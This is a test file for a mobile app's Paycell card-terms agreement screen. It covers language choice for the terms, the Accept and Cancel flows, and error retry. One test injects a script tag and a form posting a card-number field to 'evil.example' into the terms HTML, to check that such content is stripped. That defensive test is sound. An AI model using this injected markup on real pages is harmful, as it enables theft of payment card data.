import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';

import { LocalStorage, StorageKeys } from 'src/core/services/LocalStorage';
import { store } from 'src/core/store/store';

import { providerServiceTests } from '../../../../test/cardProviders';
import { settle, testServer } from '../../../../test/network';
import { renderInStack } from '../../common/testing/renderInStack';
import { readPaycellTerms } from '../hooks/usePaycellTerms';
import PaycellAgreement from './PaycellAgreement';

const net = testServer();
providerServiceTests(store);
afterEach(() => LocalStorage.delete(StorageKeys.Locale));

const TR = '<p>Koşullar</p>';
const EN = '<p>Terms</p>';
// What each text reads as once drawn.
const WORDS: Record<string, string> = { [TR]: 'Koşullar', [EN]: 'Terms' };
const BOTH = { eula_id: 3, tr: TR, en: EN };
const META = { paycell: { eula_id: 3, show_eula: true, card_id: 'pc-3' } };

const sent = (path: string) => net.requests.filter((r) => r.path === path);
const accept = () => screen.getByTestId('paycell-agreement-accept');
const isOff = () => accept().props.accessibilityState?.disabled === true;

function serve(terms: object = BOTH) {
  net.route('GET /user/card/paycell/terms-of-service-content', { body: { data: terms } });
  net.route('GET /user/card/list', { body: { data: [], meta: META } });
  net.route('GET /user/card/paycell/get', { body: { data: { cards: [] } } });
  net.route('POST /user/card/paycell/select', { body: { data: { success: true } } });
}

async function openAgreement(cardId: string | number = 'pc-3', below = 'PaycellCards') {
  const rendered = renderInStack('PaycellAgreement', PaycellAgreement, {
    params: { cardId },
    below,
    store,
  });
  await act(() => settle(store));
  return rendered;
}

describe('readPaycellTerms', () => {
  it.each`
    case                        | terms                             | language | expected
    ${'Turkish'}                | ${BOTH}                           | ${'tr'}  | ${{ phase: 'ready', html: TR, eulaId: 3 }}
    ${'English'}                | ${BOTH}                           | ${'en'}  | ${{ phase: 'ready', html: EN, eulaId: 3 }}
    ${'no Turkish entry'}       | ${{ eula_id: 3, en: EN }}         | ${'tr'}  | ${{ phase: 'ready', html: EN, eulaId: 3 }}
    ${'an empty Turkish entry'} | ${{ eula_id: 3, tr: '', en: EN }} | ${'tr'}  | ${{ phase: 'ready', html: EN, eulaId: 3 }}
    ${'no text at all'}         | ${{ eula_id: 3 }}                 | ${'en'}  | ${{ phase: 'failed' }}
    ${'no agreement id'}        | ${{ tr: TR, en: EN }}             | ${'tr'}  | ${{ phase: 'failed' }}
    ${'an empty agreement id'}  | ${{ eula_id: '', en: EN }}        | ${'en'}  | ${{ phase: 'failed' }}
  `('$case in "$language"', ({ terms, language, expected }) => {
    expect(readPaycellTerms(terms, language)).toEqual(expected);
  });
});

describe('PaycellAgreement', () => {
  it.each`
    language | terms                     | html
    ${'tr'}  | ${BOTH}                   | ${TR}
    ${'en'}  | ${BOTH}                   | ${EN}
    ${'tr'}  | ${{ eula_id: 3, en: EN }} | ${EN}
  `('in "$language" with $terms shows $html', async ({ language, terms, html }) => {
    LocalStorage.set(StorageKeys.Locale, language);
    serve(terms);
    await openAgreement();
    expect(await screen.findByText(WORDS[html])).toBeTruthy();
    expect(isOff()).toBe(false);
  });

  it('draws the terms as text: no frame, and a form in them is left out', async () => {
    serve({
      eula_id: 3,
      en: '<p>Terms</p><script>window.sent = 1</script><form action="https://evil.example/"><input name="pan" value="4355"/><button>Send</button></form>',
    });
    await openAgreement();
    expect(await screen.findByText('Terms')).toBeTruthy();
    expect(screen.queryByTestId('web-view')).toBeNull();
    expect(screen.queryByText('Send')).toBeNull();
  });

  it.each`
    opener        | cardId    | below
    ${'the list'} | ${'pc-3'} | ${'PaycellCards'}
    ${'a top-up'} | ${11}     | ${'TopUp'}
  `('opened by $opener, "Accept" chooses the card once and goes back', async (row) => {
    serve();
    const { history } = await openAgreement(row.cardId, row.below);
    fireEvent.press(accept());
    fireEvent.press(accept());
    await act(() => settle(store));
    await waitFor(() => expect(history().map((r) => r.name)).toEqual([row.below]));
    expect(sent('/user/card/paycell/select').map((r) => r.body)).toEqual([
      { card_id: row.cardId, eula_id: 3 },
    ]);
  });

  it('a refused choice keeps the terms open with "Accept" usable again', async () => {
    serve();
    net.route('POST /user/card/paycell/select', { status: 406, body: { message: 'Not now.' } });
    const { history } = await openAgreement();
    fireEvent.press(accept());
    await act(() => settle(store));
    expect(await screen.findByText('Not now.')).toBeTruthy();
    expect(history().map((r) => r.name)).toEqual(['PaycellCards', 'PaycellAgreement']);
    expect(isOff()).toBe(false);
  });

  it('"Cancel" goes back and sends nothing', async () => {
    serve();
    const { history } = await openAgreement();
    fireEvent.press(screen.getByText('Cancel'));
    await waitFor(() => expect(history().map((r) => r.name)).toEqual(['PaycellCards']));
    expect(sent('/user/card/paycell/select')).toEqual([]);
  });

  it('terms that failed to load leave "Accept" working, and a retry brings them', async () => {
    serve();
    net.route('GET /user/card/paycell/terms-of-service-content', {
      status: 500,
      body: { message: 'Terms are down.' },
    });
    const { history } = await openAgreement();
    expect(await screen.findByText('Terms are down.')).toBeTruthy();
    expect(screen.queryByText('Terms')).toBeNull();
    expect(isOff()).toBe(false);

    serve();
    fireEvent.press(screen.getByText('Try Again'));
    await act(() => settle(store));
    expect(await screen.findByText('Terms')).toBeTruthy();

    fireEvent.press(accept());
    await act(() => settle(store));
    await waitFor(() => expect(history().map((r) => r.name)).toEqual(['PaycellCards']));
    expect(sent('/user/card/paycell/select').map((r) => r.body)).toEqual([
      { card_id: 'pc-3', eula_id: 3 },
    ]);
  });

  it('"Accept" chooses the card while the terms are still failing', async () => {
    serve();
    net.route('GET /user/card/paycell/terms-of-service-content', { status: 500, body: {} });
    const { history } = await openAgreement();
    fireEvent.press(accept());
    await act(() => settle(store));
    await waitFor(() => expect(history().map((r) => r.name)).toEqual(['PaycellCards']));
    expect(sent('/user/card/paycell/select').map((r) => r.body)).toEqual([
      { card_id: 'pc-3', eula_id: 3 },
    ]);
  });
});
